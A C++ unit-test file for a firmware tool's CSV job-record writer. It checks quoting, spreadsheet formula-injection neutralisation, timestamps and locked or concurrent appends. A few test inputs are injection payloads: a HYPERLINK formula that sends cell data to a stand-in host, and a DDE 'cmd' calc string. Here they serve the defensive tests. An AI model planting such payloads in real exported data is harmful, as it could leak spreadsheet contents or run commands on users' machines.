// Job records: the CSV text, the append, and what one run of a command records.
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <optional>
#include <string>
#include <string_view>
#include <thread>
#include <vector>

#include "core/DemoMark.h"
#include "jobs/JobRecord.h"
#include "jobs/JobRun.h"
#include "core/PathText.h"
#include "platform/file_lock.h"
#include "platform/files.h"
#include "support/CsvReader.h"
#include "support/TestSupport.h"

namespace quillex {
namespace {

using namespace std::chrono;
using test::ReadCsv;
using test::ReadFile;
using test::RecordingLog;
using test::RecordingUi;
using test::TempDir;
using test::WriteFile;

TEST(JobRecordTest, FieldsAreQuotedOnlyWhereTheyMustBe) {
  const struct {
    const char* name;
    std::string field;
    std::string written;
  } cases[] = {
      {"plain", "TQ5481 1.7.5 Jan  9 2007 11:58:56", "TQ5481 1.7.5 Jan  9 2007 11:58:56"},
      {"empty", "", ""},
      {"comma", "a,b", "\"a,b\""},
      {"quote", "say \"hi\"", "\"say \"\"hi\"\"\""},
      {"line feed", "one\ntwo", "\"one\ntwo\""},
      {"carriage return", "one\rtwo", "\"one\rtwo\""},
      // What a spreadsheet would run as a formula gets an apostrophe in front, quoted.
      {"formula", "=HYPERLINK(\"http://x.example/\"&G2)", "\"'=HYPERLINK(\"\"http://x.example/\"\"&G2)\""},
      {"at sign", "@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
      {"plus", "+1+1", "\"'+1+1\""},
      {"minus before text", "-1.7.5 Jan", "\"'-1.7.5 Jan\""},
      {"leading tab", "\tx", "\"'\tx\""},
      {"leading carriage return", "\r=1", "\"'\r'=1\""},
      // An apostrophe of the field's own gets one more, so dropping one gives it back.
      {"leading apostrophe", "'quoted", "\"''quoted\""},
      {"negative number", "-3.5", "-3.5"},
      {"signs inside", "a=b-c@d", "a=b-c@d"},
      {"UTF-8", "caf\xC3\xA9", "caf\xC3\xA9"},
      // A spreadsheet that splits on a semicolon or a tab starts a cell after each one,
      // whatever the quotes: a formula there gets its apostrophe too, as after a comma or
      // a line end (where a reader that lost the quotes starts one).
      {"semicolon then formula", "x;=1+1;y", "\"x;'=1+1;y\""},
      {"tab then formula", "a\t=1", "\"a\t'=1\""},
      {"comma then at sign", "a,@SUM(1)", "\"a,'@SUM(1)\""},
      {"line feed then plus", "one\n+1+1", "\"one\n'+1+1\""},
      {"semicolon then quote", "a;\"=1\"", "\"a;'\"\"=1\"\"\""},
      {"leading tab then formula", "\t=1+1", "\"'\t'=1+1\""},
      {"semicolon then apostrophe", "a;'b", "\"a;''b\""},
      {"semicolon then number", "snr;-3.5", "\"snr;-3.5\""},
      {"semicolon alone", "a;b", "\"a;b\""},
      {"apostrophe inside", "it's", "it's"},
      {"not UTF-8", "a\xFF" "b\xC3", "a\xEF\xBF\xBD" "b\xEF\xBF\xBD"},
  };
  for (const auto& c : cases) EXPECT_EQ(CsvField(c.field), c.written) << c.name;
}

// Reading a field back is: drop one apostrophe wherever a cell can start. A field read
// back from a record file is kept as written when it is this program's own, and
// neutralised when it is not (an older version's, or one written by hand).
TEST(JobRecordTest, FieldsReadBackAndRecordFilesAreCheckedAsTheyAreMerged) {
  const std::string texts[] = {"x;=1+1;y", "\t=1+1", "'quoted", "a;'b", "one\r\n-2-2", "a,@b;+c\td", "-3.5",
                               "say \"hi\"", ""};
  std::string line;
  for (const std::string& text : texts) line += (line.empty() ? "" : ",") + CsvField(text);
  const auto records = ParseCsvRecords(line + "\r\n");
  ASSERT_EQ(records.size(), 1u);
  ASSERT_EQ(records[0].size(), std::size(texts));
  for (std::size_t i = 0; i < std::size(texts); ++i) {
    std::string back;
    const std::string& field = records[0][i];
    for (std::size_t j = 0; j < field.size(); ++j) {
      const bool cellStart = j == 0 || std::string_view(",;\t\r\n").find(field[j - 1]) != std::string_view::npos;
      if (!(cellStart && field[j] == '\'')) back += field[j];
    }
    EXPECT_EQ(back, texts[i]) << i;
    EXPECT_EQ(CsvFieldAsRead(field), CsvField(texts[i])) << "merged as written: " << texts[i];
  }
  EXPECT_EQ(RecordLinesAsRead("\xEF\xBB\xBF" + JobCsvHeader() + line + "\r\n"), line + "\r\n");

  // Another writer's lines: every field checked, quotes mended, blank lines dropped.
  EXPECT_EQ(RecordLinesAsRead("Start,Seconds\r\n=1+1,x;@SUM(1),ok\n\r\n\"open;=2"),
            "\"'=1+1\",\"x;'@SUM(1)\",ok\r\n\"open;'=2\"\r\n");
}

// The text's clock reading less its offset must be the instant itself, whatever the
// machine's time zone.
TEST(JobRecordTest, StartTimeIsLocalTimeWithItsOffset) {
  const sys_seconds instants[] = {sys_days{2026y / 1 / 15} + 10h, sys_days{2026y / 7 / 1} + 23h + 59min + 58s,
                                  sys_days{2000y / 2 / 29} + 0h};
  for (const sys_seconds instant : instants) {
    const std::string text = IsoLocalTime(system_clock::time_point(instant));
    int y = 0, mo = 0, d = 0, h = 0, mi = 0, s = 0, oh = 0, om = 0;
    char sign = 0;
    ASSERT_EQ(std::sscanf(text.c_str(), "%4d-%2d-%2dT%2d:%2d:%2d%c%2d:%2d", &y, &mo, &d, &h, &mi, &s, &sign, &oh, &om),
              9)
        << text;
    ASSERT_EQ(text.size(), 25u) << text;
    ASSERT_TRUE(sign == '+' || sign == '-') << text;
    const auto clock = sys_days{year{y} / mo / d} + hours{h} + minutes{mi} + seconds{s};
    const auto offset = (sign == '-' ? -1 : 1) * (hours{oh} + minutes{om});
    EXPECT_EQ(clock - offset, instant) << text;
  }
}

JobRecord SampleRecord(const std::string& decidedBy) {
  JobRecord record;
  record.start = system_clock::now();
  record.seconds = 12.345;
  record.frontEnd = FrontEnd::CommandLine;
  record.command = "Download";
  record.interfaceName = "eth0 (Ethernet adapter)";
  record.pcAddress = "192.0.2.2";
  record.targetMac = "02-A7-3C-00-00-01";
  record.versionBefore = "1.7.1 Mar 30 2006 06:31:26";
  record.versionAfter = "TQ5481 1.7.5 Jan  9 2007 11:58:56";
  record.deviceInfo = "dev=Q5 hw=Phone 4-20 #1.0 pin=4, lines=1";
  record.verdict = Verdict::Failed;
  record.decidedBy = decidedBy;
  return record;
}

TEST(JobRecordTest, RecordsAreAppendedUnderOneHeaderAndReadBack) {
  TempDir dir;
  EXPECT_FALSE(AppendJobRecord(dir.path(), SampleRecord("Err: flash programming failed.")));
  EXPECT_FALSE(AppendJobRecord(dir.path(), SampleRecord("Current Version is \"x\"\n\nDevice Infomation:\n")));

  const std::string text = ReadFile(dir.path() / "Reports" / "jobs.csv");
  EXPECT_TRUE(text.starts_with("\xEF\xBB\xBF" "Start,Seconds,")) << text;
  const auto rows = ReadCsv(text);
  ASSERT_EQ(rows.size(), 3u) << text;
  EXPECT_EQ(rows[0], (test::CsvRow{"Start", "Seconds", "Front end", "Command", "Interface", "PC address", "Target MAC",
                                   "Version before", "Version after", "Device information", "Verdict",
                                   "Decided by", "Device information before", "Mismatch", "Demo", "SNR", "PER",
                                   "PE", "Remote MAC", "Samples file"}));
  EXPECT_EQ(rows[1], (test::CsvRow{rows[1][0], "12.3", "command line", "Download", "eth0 (Ethernet adapter)",
                                   "192.0.2.2", "02-A7-3C-00-00-01", "1.7.1 Mar 30 2006 06:31:26",
                                   "TQ5481 1.7.5 Jan  9 2007 11:58:56", "dev=Q5 hw=Phone 4-20 #1.0 pin=4, lines=1",
                                   "failed", "Err: flash programming failed.", "", "", "no", "", "", "", "", ""}));
  EXPECT_EQ(rows[2][11], "Current Version is \"x\"\n\nDevice Infomation:\n");
  EXPECT_TRUE(text.ends_with("\r\n"));
}

TEST(JobRecordTest, AnUnwritableFolderIsReportedNotThrown) {
  TempDir dir;
  WriteFile(dir.path() / "Reports", "a file where the folder should be");
  const auto problem = AppendJobRecord(dir.path(), SampleRecord("x"));
  ASSERT_TRUE(problem);
  EXPECT_NE(problem->find("Can't write the job record to "), std::string::npos) << *problem;
  EXPECT_NE(problem->find("jobs.csv"), std::string::npos) << *problem;
  EXPECT_EQ(ReadFile(dir.path() / "Reports"), "a file where the folder should be");
}

class JobRunTest : public ::testing::Test {
 protected:
  JobRunTest() {
    ctx.CurrentIp = "192.0.2.2";
    ctx.UpgradeMac = Mac{{0x02, 0xA7, 0x3C, 0x00, 0x00, 0x01}};
  }
  TempDir dir;
  RecordingUi ui;
  RecordingLog pane;
  AppContext ctx{ui, dir.path()};
  JobLog jobs = QuickLog(dir.path() / "home");

  static JobLog QuickLog(const std::filesystem::path& home) {
    JobLog log(FrontEnd::Window);
    log.SetBusyWait(milliseconds(0));
    log.SetUserFolder(home);
    return log;
  }

  // Writes a Get Version record whose version is `version`; the note, if any.
  std::optional<std::string> Record(const std::string& version) {
    JobRun job(jobs, ctx, "Get Version", "eth0", nullptr);
    return job.Finish({Verdict::Ok, "box", version, "dev"});
  }

  // The versions of jobs.csv's records (or another such file's), in file order.
  static std::vector<std::string> Versions(const std::filesystem::path& file) {
    const auto rows = ReadCsv(ReadFile(file));
    std::vector<std::string> versions;
    for (std::size_t i = 1; i < rows.size(); ++i) versions.push_back(rows[i].at(8));
    EXPECT_TRUE(rows.empty() || rows[0].at(0) == "Start") << file;
    return versions;
  }
};

TEST_F(JobRunTest, AFailureIsDecidedByItsFirstErrorLineAndLinesReachThePane) {
  JobRun job(jobs, ctx, "Download", "eth0", &pane);
  job.Append("Start to upgrade 02-A7-3C-00-00-01");
  job.Append("Err: flash programming failed.");
  job.Append("Err: upgrade fail.");
  EXPECT_FALSE(job.Finish({Verdict::Failed, "Upgrade Fail", std::nullopt, "dev=Q5 pin=4\n"}));

  EXPECT_EQ(pane.lines, (std::vector<std::string>{"Start to upgrade 02-A7-3C-00-00-01",
                                                  "Err: flash programming failed.", "Err: upgrade fail."}));
  EXPECT_EQ(job.record().decidedBy, "Err: flash programming failed.");
  EXPECT_EQ(job.record().deviceInfo, "dev=Q5 pin=4");
  EXPECT_EQ(job.record().targetMac, "02-A7-3C-00-00-01");
  EXPECT_EQ(job.record().frontEnd, FrontEnd::Window);
}

TEST_F(JobRunTest, RefusalsAndSuccessesAreDecidedByTheirBox) {
  for (const Verdict verdict : {Verdict::Refused, Verdict::Ok}) {
    JobRun job(jobs, ctx, "Download", "eth0", nullptr);
    job.Append("Err: an earlier line");
    job.Finish({verdict, "the box", std::nullopt, std::nullopt});
    EXPECT_EQ(job.record().decidedBy, "the box");
  }
}

TEST_F(JobRunTest, ADownloadRecordsTheVersionLastReadFromTheSameTarget) {
  {
    JobRun version(jobs, ctx, "Get Version", "eth0", nullptr);
    version.Finish({Verdict::Ok, "Current Version is 1.7.1", "1.7.1", "dev"});
  }
  JobRun download(jobs, ctx, "Download", "eth0", nullptr);
  download.Finish({Verdict::Ok, "Upgrade complete.", "TQ5481", "dev"});
  EXPECT_EQ(download.record().versionBefore, "1.7.1");
  EXPECT_EQ(download.record().versionAfter, "TQ5481");

  ctx.UpgradeMac.bytes[5] = 0x02;  // another target: nothing known of it
  JobRun other(jobs, ctx, "Download", "eth0", nullptr);
  other.Finish({Verdict::Failed, "Upgrade Fail", std::nullopt, std::nullopt});
  EXPECT_EQ(other.record().versionBefore, "");

  ctx.UpgradeMac.bytes[5] = 0x01;
  JobRun again(jobs, ctx, "Download", "eth0", nullptr);
  again.Finish({Verdict::Ok, "Upgrade complete.", "TQ5481", "dev"});
  EXPECT_EQ(again.record().versionBefore, "TQ5481");  // what the last upgrade read back

  EXPECT_EQ(ReadCsv(ReadFile(dir.path() / "Reports" / "jobs.csv")).size(), 5u);
}

TEST_F(JobRunTest, TheDemoColumnFollowsWhatTheToolsAreAndSaysAMismatchWithTheMark) {
  const struct {
    const char* name;
    bool simulatorTools;
    bool mark;
    const char* column;
  } cases[] = {
      {"a real tool set", false, false, "no"},
      {"the simulator, marked", true, true, "yes"},
      {"a mark copied into a real tool set", false, true,
       "mismatch: the simulated-targets mark is there, but the tools are not the simulator's"},
      {"the simulator with its mark deleted", true, false,
       "mismatch: the tools are the simulator's, but the simulated-targets mark is missing"},
  };
  std::size_t row = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The simulator is known by its identity line inside read.exe, not by running it.
    WriteFile(dir.path() / "Kernel" / "read.exe",
              c.simulatorTools ? "\x7f" "ELF..." + std::string(SimulatorIdentity) + "..." : "\x7f" "ELF real tool");
    std::filesystem::remove(dir.path() / "Kernel" / "simulated-targets.txt");
    if (c.mark) WriteFile(dir.path() / "Kernel" / "simulated-targets.txt", "simulated");
    JobRun run(jobs, ctx, "Get Version", "eth0", nullptr);
    run.Finish({Verdict::Ok, "box", "1.7.1", "dev"});
    EXPECT_EQ(run.record().demo, c.simulatorTools);

    const auto rows = ReadCsv(ReadFile(dir.path() / "Reports" / "jobs.csv"));
    ASSERT_EQ(rows.size(), ++row + 1);
    const auto column = std::find(rows[0].begin(), rows[0].end(), "Demo") - rows[0].begin();
    ASSERT_LT(static_cast<std::size_t>(column), rows[0].size());
    EXPECT_EQ(rows[row][static_cast<std::size_t>(column)], c.column);
  }
}

// A spreadsheet holds jobs.csv (here: its lock, held by the test): each record is kept in
// the pending file and said once; the next record that gets in brings them all, in order.
TEST_F(JobRunTest, RecordsThatALockedFileRefusesAreKeptAndGoInFirstInOrder) {
  std::filesystem::create_directories(dir.path() / "Reports");
  auto held = platform::FileLock::TryTake(JobsFilePath(dir.path()));
  ASSERT_TRUE(held.ok() && held.value());

  const auto first = Record("v1");
  const auto second = Record("v2");
  ASSERT_TRUE(first && second);
  for (const auto& note : {*first, *second}) {
    EXPECT_NE(note.find("not in " + PathText(JobsFilePath(dir.path()))), std::string::npos) << note;
    EXPECT_NE(note.find("kept in " + PathText(PendingJobsPath(dir.path()))), std::string::npos) << note;
  }
  EXPECT_EQ(Versions(PendingJobsPath(dir.path())), (std::vector<std::string>{"v1", "v2"}));
  EXPECT_EQ(ReadFile(JobsFilePath(dir.path())), "");

  held.value().reset();  // the spreadsheet is closed
  EXPECT_FALSE(Record("v3"));
  EXPECT_EQ(Versions(JobsFilePath(dir.path())), (std::vector<std::string>{"v1", "v2", "v3"}));
  EXPECT_FALSE(std::filesystem::exists(PendingJobsPath(dir.path())));
  EXPECT_FALSE(Record("v4"));
  EXPECT_EQ(Versions(JobsFilePath(dir.path())).size(), 4u);  // nothing twice
}

// Records kept aside pass the same check when they join jobs.csv: this program's own go
// in as they were written, another writer's are neutralised field by field.
TEST_F(JobRunTest, PendingRecordsAreCheckedAsTheyJoinTheRecords) {
  std::filesystem::create_directories(dir.path() / "Reports");
  auto held = platform::FileLock::TryTake(JobsFilePath(dir.path()));
  ASSERT_TRUE(held.ok() && held.value());
  ASSERT_TRUE(Record("x;=1+1;y"));
  const std::string ours = ReadFile(PendingJobsPath(dir.path())).substr(JobCsvStart().size());
  // An older version's line, neutralised at the first character only.
  const std::string older = "2026-12-17T06:05:09+01:00,1.0,window,Get Version,eth0,192.0.2.2,02-A7-3C-00-00-01,,"
                            "v;=2+2,dev,ok,box\r\n";
  ASSERT_FALSE(platform::AppendWhole(PendingJobsPath(dir.path()), "", older));
  held.value().reset();

  EXPECT_FALSE(Record("v3"));
  const std::string records = ReadFile(JobsFilePath(dir.path()));
  EXPECT_NE(records.find(ours), std::string::npos) << records;
  EXPECT_EQ(Versions(JobsFilePath(dir.path())), (std::vector<std::string>{"x;'=1+1;y", "v;'=2+2", "v3"}));
}

// Writers at once, in threads as in processes: while jobs.csv is held every record goes
// to the pending file, each writer taking it in turn; once free, the writers merge it.
// Every record ends in jobs.csv exactly once.
TEST_F(JobRunTest, WritersAtOnceLoseNoRecordAndWriteNoneTwice) {
  std::filesystem::create_directories(dir.path() / "Reports");
  std::filesystem::create_directories(dir.path() / "home");
  constexpr int Writers = 4, Each = 6;
  std::vector<JobLog> logs;
  for (int w = 0; w < Writers; ++w) {
    logs.emplace_back(FrontEnd::CommandLine);
    logs.back().SetUserFolder(dir.path() / "home");
    logs.back().SetBusyWait(milliseconds(200));
  }
  const auto writeAll = [&](int round) {
    std::vector<std::thread> threads;
    for (int w = 0; w < Writers; ++w) {
      threads.emplace_back([&, w] {
        for (int i = 0; i < Each; ++i) {
          JobRun job(logs[static_cast<std::size_t>(w)], ctx, "Get Version", "eth0", nullptr);
          job.Finish({Verdict::Ok, "box", "r" + std::to_string(round) + "w" + std::to_string(w) + "i" +
                                              std::to_string(i), "dev"});
        }
      });
    }
    for (auto& thread : threads) thread.join();
  };
  {
    auto held = platform::FileLock::TryTake(JobsFilePath(dir.path()));
    ASSERT_TRUE(held.ok() && held.value());
    writeAll(1);
  }
  writeAll(2);
  // Whatever a writer could not place in time it still holds: its next record brings it.
  for (auto& log : logs) {
    log.SetBusyWait(milliseconds(5000));
    JobRun job(log, ctx, "Get Version", "eth0", nullptr);
    EXPECT_FALSE(job.Finish({Verdict::Ok, "box", "last", "dev"}));
  }

  std::vector<std::string> versions = Versions(JobsFilePath(dir.path()));
  std::sort(versions.begin(), versions.end());
  std::vector<std::string> expected(Writers, "last");
  for (int round = 1; round <= 2; ++round) {
    for (int w = 0; w < Writers; ++w) {
      for (int i = 0; i < Each; ++i)
        expected.push_back("r" + std::to_string(round) + "w" + std::to_string(w) + "i" + std::to_string(i));
    }
  }
  std::sort(expected.begin(), expected.end());
  EXPECT_EQ(versions, expected);
  EXPECT_FALSE(std::filesystem::exists(PendingJobsPath(dir.path())));
  EXPECT_FALSE(std::filesystem::exists(UserPendingJobsPath(dir.path(), dir.path() / "home")));
}

// Reports cannot be made: the records wait in the user's own folder; when that cannot be
// written either, in memory. Nothing is lost once Reports can be written.
TEST_F(JobRunTest, WithoutReportsRecordsWaitInTheUserFolderThenInMemory) {
  WriteFile(dir.path() / "Reports", "not a folder");
  std::filesystem::create_directories(dir.path() / "home");
  const auto userPending = UserPendingJobsPath(dir.path(), dir.path() / "home");
  const auto first = Record("v1");
  ASSERT_TRUE(first);
  EXPECT_NE(first->find("kept in " + PathText(userPending)), std::string::npos) << *first;
  EXPECT_EQ(Versions(userPending), (std::vector<std::string>{"v1"}));

  jobs.SetUserFolder(dir.path() / "no such folder");
  const auto second = Record("v2");
  ASSERT_TRUE(second);
  EXPECT_NE(second->find("lost if the program ends first"), std::string::npos) << *second;

  std::filesystem::remove(dir.path() / "Reports");
  jobs.SetUserFolder(dir.path() / "home");
  EXPECT_FALSE(Record("v3"));
  EXPECT_EQ(Versions(JobsFilePath(dir.path())), (std::vector<std::string>{"v1", "v2", "v3"}));
  EXPECT_FALSE(std::filesystem::exists(userPending));
}

// Two writers at once: the second appends while the first holds the file between its
// size check and its write. It waits for the first, so the header is written once.
TEST(JobRecordAppendTest, TwoWritersToAnEmptyFileWriteOneHeader) {
  TempDir dir;
  const auto file = dir.path() / "jobs.csv";
  std::optional<platform::PlatformFailure> second;
  platform::AppendOptions first;
  first.afterSizeRead = [&] { second = platform::AppendWhole(file, "HEADER\r\n", "second\r\n"); };
  ASSERT_FALSE(platform::AppendWhole(file, "HEADER\r\n", "first\r\n", first));
  ASSERT_TRUE(second);  // it could not get in meanwhile, and says why
  EXPECT_EQ(second->kind, platform::FailureKind::Busy);
  ASSERT_FALSE(platform::AppendWhole(file, "HEADER\r\n", "second\r\n"));
  EXPECT_EQ(ReadFile(file), "HEADER\r\nfirst\r\nsecond\r\n");
}

}  // namespace
}  // namespace quillex
